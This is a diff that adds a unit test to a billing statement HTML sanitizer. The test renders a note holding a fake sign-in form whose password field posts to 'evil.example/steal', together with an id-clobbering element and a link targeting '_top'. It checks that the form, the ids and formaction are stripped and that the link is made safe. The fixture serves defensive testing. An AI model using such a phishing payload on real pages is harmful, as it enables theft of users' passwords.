@@ -35,6 +35,25 @@ describe('statement HTML', () => {
     expect(content.querySelector('style, [style], [class]')).toBeNull();
     expect(content.innerHTML).toBe('<div><span>Pay by 11/30</span></div>');
   });
+
+  it('a note loses its form and its ids, and its link opens in a new tab that gets no handle on the app', () => {
+    const note =
+      '<form action="https://evil.example/steal"><p id="root">Session ended</p>' +
+      '<input type="password" name="pw"><select><option>A</option></select><textarea>x</textarea>' +
+      '<button formaction="https://evil.example">Sign in</button></form>' +
+      '<a id="pay" href="https://sunrise.example/pay" target="_top">Pay</a>';
+    renderWithTheme(<StatementInfoItemHtml icon="" label="Notes" html={note} />);
+    const content = within(screen.getByRole('group', { name: 'Notes' }))
+      .getByText('Session ended')
+      .closest<HTMLElement>('.billing-html')!;
+    expect(content.querySelector('form, input, button, select, textarea, [id], [formaction]')).toBeNull();
+    const link = within(content).getByRole('link', { name: 'Pay' });
+    expect([link.getAttribute('href'), link.getAttribute('target'), link.getAttribute('rel')]).toEqual([
+      'https://sunrise.example/pay',
+      '_blank',
+      'noopener noreferrer',
+    ]);
+  });
 });
 
 describe('statement lines', () => {
